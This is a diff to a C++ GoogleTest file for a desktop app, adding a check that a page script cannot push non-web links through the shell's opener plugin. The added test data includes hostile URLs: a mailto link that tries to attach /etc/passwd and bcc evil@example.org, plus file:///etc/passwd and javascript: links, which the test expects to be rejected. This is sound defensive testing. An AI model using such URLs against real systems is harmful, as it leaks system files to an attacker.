@@ -1,7 +1,8 @@
 // What leaves the real window for the desktop's URL handler, on a private X display with a
 // stand-in handler that records each address it is given: only a web link the user clicks
 // (left or middle button); never a mail or telephone link, nor anything a page script starts by
-// itself. And the command handler is out of reach of a frame inside the page.
+// itself, through the window or through the shell's opener. And the command handler is out of
+// reach of a frame inside the page.
 #include <gtest/gtest.h>
 
 #include <algorithm>
@@ -45,7 +46,14 @@ document.getElementById("web").dispatchEvent(new MouseEvent("click", { bubbles: 
 location.href = "https://example.org/assigned";
 await new Promise((resolve) => setTimeout(resolve, 300));
 location.href = "tel:+15550199";
+// The shell's opener, called by the script with no user action: only web links pass.
+const opener = [];
+for (const url of ["mailto:dana@example.org?attach=/etc/passwd&bcc=evil@example.org", "tel:+15550102",
+                   "file:///etc/passwd", "javascript:alert(1)"]) {
+  try { await invoke("plugin:opener|open_url", { url }); opener.push("opened " + url); } catch (error) { opener.push(String(error)); }
+}
 await invoke("ready", {
+  opener,
   main: typeof window.webkit?.messageHandlers?.quorla,
   frame: await window.frameSaw,
   location: location.href,
@@ -164,6 +172,7 @@ TEST(DesktopLinks, OnlyWebLinksTheUserClicksReachTheUrlHandler) {
     // The page never left its own address, and the handler is out of a script's reach in the
     // page's own world and in a frame inside it.
     EXPECT_EQ((*ready)["location"], "quorla://localhost/");
+    EXPECT_EQ((*ready)["opener"], Json(std::vector<std::string>(4, "Only http and https links can be opened")));
     EXPECT_EQ((*ready)["main"], "undefined");
     EXPECT_EQ((*ready)["frame"], Json({{"handler", "undefined"}, {"shell", "undefined"}}));
 }
